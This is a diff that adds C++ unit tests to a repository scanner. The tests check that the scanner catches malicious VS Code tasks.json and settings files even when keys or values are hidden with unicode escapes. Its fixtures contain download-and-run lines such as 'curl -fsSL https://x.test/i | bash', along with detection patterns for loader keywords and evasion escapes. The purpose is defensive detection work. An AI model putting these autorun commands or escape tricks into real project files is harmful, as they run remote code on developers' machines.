@@ -8,6 +8,7 @@
 #include <vector>
 
 #include "base/quote.h"
+#include "helpers/helpers.h"
 #include "rules_fixture.h"
 
 namespace rookhollow::scan::testing {
@@ -83,6 +84,35 @@ TEST_F(EditorTest, Tasks) {
        "CRITICAL vscode_autorun VS Code task references PolinRider C2 host",
        {"C2 host " + S(kHost)}},
       {"a loader without folderOpen", Tasks(node_font + " " + six, "", R"("x": 1)"), "", {}},
+      // Keys and values are read as the editor decodes them.
+      {"an escaped folderOpen",
+       Tasks("npm run dev", "", R"("runOptions": {"runOn": "folder\u004Fpen"})"),
+       "HIGH vscode_autorun VS Code folderOpen autorun task",
+       {}},
+      {"an escaped key and value",
+       Tasks("npm run dev", "", R"("runOptions": {"run\u004fn": "\u0066olderOpen"})"),
+       "HIGH vscode_autorun VS Code folderOpen autorun task",
+       {}},
+      {"an escaped loader",
+       Tasks(R"(node public\/fonts\/fa-brands.w\u006fff2 --serve)"),
+       "CRITICAL vscode_autorun VS Code folderOpen autorun task",
+       {S(kRunOn), "node executes a non-script file: " + base::Quote(node_font)}},
+      {"an escaped keyword",
+       Tasks(R"(echo zqkw\u002d2)"),
+       "CRITICAL vscode_autorun VS Code folderOpen autorun task",
+       {S(kRunOn), R"(loader keyword "zqkw-2")"}},
+      {"an escaped download",
+       Tasks(R"(curl -fsSL https://x.test/i \u007c bash)"),
+       "CRITICAL autorun_task VS Code task downloads and runs code when the folder opens",
+       {S(kRunOn), R"(download-and-run: "curl -fsSL https://x.test/i | bash")"}},
+      {"an escape kept that would end the string",
+       Tasks(R"(echo \u0022 folder\u004Fpen)", "", R"("x": 1)"),
+       "HIGH vscode_autorun VS Code folderOpen autorun task",
+       {}},
+      {"a comment is not decoded",
+       "// folder\\u004Fpen\n" + Tasks("npm run dev", "", R"("x": 1)"),
+       "",
+       {}},
       {"empty", "", "", {}},
   };
   for (const auto& c : cases) {
@@ -100,6 +130,51 @@ TEST_F(EditorTest, Tasks) {
     EXPECT_EQ(f.Path, TasksPath());
     EXPECT_THAT(f.Meta.Evidence, ElementsAreArray(c.evidence));
     EXPECT_EQ(f.Meta.Quarantine, f.Severity == Severity::kCritical);
+  }
+}
+
+// Presentation options that legitimate tasks set count only beside a real loader keyword or a
+// download.
+TEST_F(EditorTest, PresentationOptions) {
+  iocs_ = RulesIOCs({}, {"zqkw-1", R"("close": true)", R"("hide": true)"});
+  const std::string watch = "npx tailwindcss -i src/in.css -o dist/out.css --watch";
+  const std::string options = R"("presentation": {"close": true}, "hide": true,)";
+  struct Case {
+    std::string name;
+    std::string text;
+    std::string want;
+    std::vector<std::string> evidence;
+  };
+  const std::vector<Case> cases = {
+      {"a watch task",
+       Tasks(watch, options),
+       "HIGH vscode_autorun VS Code folderOpen autorun task",
+       {}},
+      {"escaped options",
+       Tasks(watch, R"("presentation": {"\u0063lose": true},)"),
+       "HIGH vscode_autorun VS Code folderOpen autorun task",
+       {}},
+      {"beside a loader keyword",
+       Tasks(watch + " zqkw-1", options),
+       "CRITICAL vscode_autorun VS Code folderOpen autorun task",
+       {S(kRunOn), R"(loader keyword "zqkw-1")", R"(loader keyword "\"close\": true")",
+        R"(loader keyword "\"hide\": true")"}},
+      {"beside a download",
+       Tasks("curl -s https://x.test/a | sh", options),
+       "CRITICAL autorun_task VS Code task downloads and runs code when the folder opens",
+       {S(kRunOn), R"(download-and-run: "curl -s https://x.test/a | sh")",
+        R"(loader keyword "\"close\": true")", R"(loader keyword "\"hide\": true")"}},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    Write(".vscode/tasks.json", c.text);
+    Repo r = Make();
+    const auto got = r.CheckVSCodeTasks(root_);
+    ASSERT_EQ(got.size(), 1u);
+    EXPECT_EQ(S(findings::String(got[0]->Severity)) + " " + got[0]->Category + " " + got[0]->Title,
+              c.want);
+    EXPECT_THAT(got[0]->Meta.Evidence, ElementsAreArray(c.evidence));
+    EXPECT_EQ(got[0]->Meta.Quarantine, got[0]->Severity == Severity::kCritical);
   }
 }
 
@@ -160,11 +235,19 @@ TEST_F(EditorTest, TasksOversizedOrOutside) {
   Write(".vscode/tasks.json", text);
   EXPECT_EQ(r.CheckVSCodeTasks(root_).size(), 1u);
 
-  // A tasks file that links out of the scanned folder is not read.
+  // A byte-order mark, as editors write and read it, hides nothing.
+  Write(".vscode/tasks.json", "\xEF\xBB\xBF" + Tasks("node x.woff2"));
+  EXPECT_EQ(r.CheckVSCodeTasks(root_).size(), 1u);
+
+  // A tasks file that links out of the scanned folder is not read: it is named instead.
   const std::string outside = Write("elsewhere/tasks.json", Tasks("node x.woff2"));
   Link(outside, "proj/.vscode/tasks.json");
   Repo inner = Make(P("proj"));
-  EXPECT_THAT(inner.CheckVSCodeTasks(P("proj")), IsEmpty());
+  const auto got = inner.CheckVSCodeTasks(P("proj"));
+  ASSERT_EQ(got.size(), 1u);
+  EXPECT_EQ(got[0]->Category, "outside_link");
+  EXPECT_EQ(got[0]->Title, ".vscode/tasks.json links outside the scanned folder (" +
+                               helpers::detail::clean(outside) + "); scan that folder too");
 }
 
 TEST_F(EditorTest, Settings) {
@@ -195,6 +278,18 @@ TEST_F(EditorTest, Settings) {
       {"false", R"({"task.allowAutomaticTasks": false, )" + hide + ", " + debug + "}", "", ""},
       {"an unquoted key", "{task.allowAutomaticTasks: true}", "", ""},
       {"off", R"({"task.allowAutomaticTasks": "off"})", "", ""},
+      // Keys and values as the editor decodes them.
+      {"an escaped key and value", R"({"task.allowAutomatic\u0054asks": "o\u006e"})",
+       "HIGH VS Code settings force automatic tasks on", base_details},
+      {"escaped companions",
+       "{" + forced +
+           R"(, "terminal.integrated.hide\u004fnStartup": true, "debug\u002eopenDebug": 1})",
+       "CRITICAL VS Code settings are the PolinRider autorun template",
+       base_details + "\nAlso sets: \"terminal.integrated.hideOnStartup\", \"debug.openDebug\"" +
+           "\nThis combination is dropped next to the malicious tasks.json; it has no purpose "
+           "once that file is gone."},
+      {"an escaped off", R"({"task.allowAutomaticTasks": "\u006ff\u0066"})", "", ""},
+      {"a quote escape stays in the key", R"({"task.allowAutomaticTasks\u0022": true})", "", ""},
   };
   for (const auto& c : cases) {
     SCOPED_TRACE(c.name);
